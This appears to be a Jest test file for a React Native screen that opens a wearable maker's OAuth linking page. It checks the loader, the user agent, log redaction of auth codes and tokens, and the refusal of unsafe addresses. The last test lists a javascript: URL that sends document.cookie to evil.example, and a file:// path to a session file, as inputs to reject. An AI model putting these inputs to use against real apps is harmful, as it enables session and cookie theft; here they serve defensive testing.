/*
 * Renders the device linking screen over the phone's web view adapter and drives it with the
 * events a native web view sends. The tests follow one path: the route's address decides whether a
 * page is mounted, load events switch the loader, and navigation events reach the log. Log capture
 * starts before each test and is undone after it.
 */
import { fireEvent, render, screen } from '@testing-library/react-native';

import { captureLog } from '../../testing/captureLog';
import { DEVICE_LINK_USER_AGENT, DevicesDetailWebview } from './DevicesDetailWebview';

// The phone's web view, as a plain host element that receives what the adapter passes it.
jest.mock('../../platform/webView/webView', () => jest.requireActual('../../platform/webView/webView.native.tsx'));

const LINK = 'https://wearables.example/oauth/authorize?client_id=t1&state=xyz';

function open(params: object | undefined) {
  const navigation = { goBack: jest.fn(), navigate: jest.fn(), setOptions: jest.fn() };
  render(
    <DevicesDetailWebview
      navigation={navigation as never}
      route={{ key: 'd', name: 'DevicesDetailWebview', params } as never}
    />,
  );
  return navigation;
}

/**
 * Throws when no page is mounted, while the loader query returns null, so a test can assert the
 * loader's absence.
 */
const page = () => screen.getByTestId('device-link-page');
const loader = () => screen.queryByRole('progressbar');

describe('DevicesDetailWebview', () => {
  let log: ReturnType<typeof captureLog>;
  beforeEach(() => {
    log = captureLog();
  });
  afterEach(() => log.restore());

  it("opens the maker's linking page in the browser's name those pages accept", () => {
    open({ url: LINK });
    // The screen itself passes only the address and the user agent; the other three settings come
    // from the adapter.
    expect(page().props).toMatchObject({
      source: { uri: LINK },
      userAgent: DEVICE_LINK_USER_AGENT,
      javaScriptEnabled: true,
      domStorageEnabled: true,
      startInLoadingState: false,
    });
    // Spelled out in full, because comparing the constant with itself would let a changed string
    // pass.
    expect(DEVICE_LINK_USER_AGENT).toBe(
      'Mozilla/5.0 (Linux; Android 4.1.1; Galaxy Nexus Build/JRO03C) AppleWebKit/535.19 (KHTML, like Gecko) Chrome/115.0.5790.166 Mobile Safari/16.5',
    );
  });

  it('shows the loader for the whole of each page load, a followed link included', () => {
    open({ url: LINK });
    // Mounting the page is not enough to show the loader; it waits for the first loadStart.
    expect(loader()).toBeNull();

    fireEvent(page(), 'loadStart', { nativeEvent: { url: LINK, loading: true } });
    expect(loader()).toBeOnTheScreen();
    fireEvent(page(), 'loadEnd', { nativeEvent: { url: LINK, loading: false } });
    expect(loader()).toBeNull();

    fireEvent(page(), 'loadStart', { nativeEvent: { url: 'https://wearables.example/consent', loading: true } });
    expect(loader()).toBeOnTheScreen();
  });

  it('hides the loader when a page fails, which ends its load', () => {
    open({ url: LINK });
    fireEvent(page(), 'loadStart', { nativeEvent: { loading: true } });
    // The error event alone is not what hides the loader: the loadEnd that follows it does.
    fireEvent(page(), 'error', { nativeEvent: { description: 'net::ERR_NAME_NOT_RESOLVED' } });
    fireEvent(page(), 'loadEnd', { nativeEvent: { loading: false } });
    expect(loader()).toBeNull();
  });

  it('logs each navigation without its address, which carries the authorisation code', () => {
    open({ url: LINK });
    const steps = [
      { url: LINK, loading: true, canGoBack: false },
      { url: 'https://app.example/callback?code=AUTH-CODE-123&state=xyz', loading: true, canGoBack: true },
      { url: 'https://app.example/linked#access_token=TOKEN-456', loading: false, canGoBack: true },
    ];
    for (const step of steps) {
      fireEvent(page(), 'navigationStateChange', { ...step, title: 'Linking', canGoForward: false, navigationType: 'other' });
    }
    const lines = log.lines;
    expect(lines).toHaveLength(steps.length);
    // The last step, for instance, logs "device link page loaded, can go back". The pattern also
    // refuses the bare word "code", so a query parameter's name cannot slip through either.
    for (const line of lines) expect(line).not.toMatch(/https?:|code|AUTH-CODE|TOKEN|wearables\.example|callback/);
  });

  // The undefined row stands for a route opened with no params object, which must not throw.
  it.each([
    ['missing', {}],
    ['not given at all', undefined],
    ['a local file', { url: 'file:///data/data/app/shared_prefs/session.xml' }],
    ['a script', { url: 'javascript:fetch("https://evil.example?"+document.cookie)' }],
  ])('opens nothing and shows no loader when the address is %s', (_, params) => {
    open(params);
    expect(screen.queryByTestId('device-link-page')).toBeNull();
    expect(loader()).toBeNull();
  });
});
